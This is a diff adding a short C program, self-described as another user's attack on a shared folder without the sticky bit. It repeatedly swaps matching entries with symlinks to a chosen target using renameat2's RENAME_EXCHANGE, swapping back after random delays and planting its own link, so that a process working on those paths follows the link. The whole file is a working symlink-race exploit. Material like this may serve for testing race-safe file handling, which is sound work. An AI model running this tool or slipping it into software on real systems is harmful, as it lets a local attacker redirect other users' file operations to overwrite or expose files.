@@ -1,0 +1,45 @@
+/* Another user's attack on a shared folder without the sticky bit: swaps
+ * every entry whose name starts with PREFIX for a link to TARGET
+ * (renameat2's RENAME_EXCHANGE, both names in the folder), and back after a
+ * moment, again and again, so that whoever works on such an entry by its
+ * path may find the link in its place at any step. Also leaves a link of
+ * its own named with PREFIX. Runs until killed.
+ * usage: swap_links FOLDER PREFIX TARGET */
+#define _GNU_SOURCE
+#include <dirent.h>
+#include <fcntl.h>
+#include <limits.h>
+#include <stdio.h>
+#include <stdlib.h>
+#include <string.h>
+#include <unistd.h>
+
+int main(int argc, char **argv) {
+  if (argc != 4) return 2;
+  const char *folder = argv[1], *prefix = argv[2], *target = argv[3];
+  char planted[PATH_MAX], link[PATH_MAX], entry[PATH_MAX];
+  snprintf(planted, sizeof planted, "%s/%s999999998-1-link", folder, prefix);
+  if (symlink(target, planted) != 0) {
+    perror("symlink");
+    return 1;
+  }
+  srand((unsigned)getpid());
+  for (unsigned long swaps = 0;;) {
+    DIR *listing = opendir(folder);
+    if (listing == NULL) return 1;
+    for (struct dirent *e; (e = readdir(listing)) != NULL;) {
+      if (strncmp(e->d_name, prefix, strlen(prefix)) != 0 || strstr(e->d_name, "-link")) continue;
+      snprintf(entry, sizeof entry, "%s/%s", folder, e->d_name);
+      snprintf(link, sizeof link, "%s/.swap-%lu", folder, swaps++);
+      if (symlink(target, link) != 0) continue;
+      if (renameat2(AT_FDCWD, entry, AT_FDCWD, link, RENAME_EXCHANGE) == 0) {
+        usleep((useconds_t)(rand() % 300));
+        renameat2(AT_FDCWD, entry, AT_FDCWD, link, RENAME_EXCHANGE);
+      }
+      /* The link, back under its own name; where the swap back failed,
+       * the entry stays there, which this leaves. */
+      unlink(link);
+    }
+    closedir(listing);
+  }
+}
